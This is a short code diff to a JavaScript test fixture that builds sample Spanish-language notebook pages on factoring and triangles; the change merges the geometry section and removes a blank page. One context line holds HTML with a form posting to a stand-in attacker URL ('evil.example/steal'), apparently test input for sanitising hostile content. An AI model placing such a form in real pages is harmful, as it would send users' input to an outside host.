@@ -32,10 +32,7 @@ export function sampleOneNote(now = Date.now()) {
           '<form action="https://evil.example/steal"><input name="q"></form></div>'),
         page("page-factorizar", "Factorización", 26, () => "<p>Sacar factor común y agrupar términos.</p>"),
       ],
-      "sec-geometria": [
-        page("page-triangulos", "Triángulos", 240, () => "<p>La suma de los ángulos interiores es 180°.</p>"),
-        page("page-vacia", "Página en blanco", 500, () => ""),
-      ],
+      "sec-geometria": [page("page-triangulos", "Triángulos", 240, () => "<p>La suma de los ángulos interiores es 180°.</p>")],
       "sec-ideas": [page("page-viaje", "Viaje de estudios", 30, () => "<p>Museo de ciencias en primavera.</p>")],
     },
     resources: { "res-grafica": PICTURE },
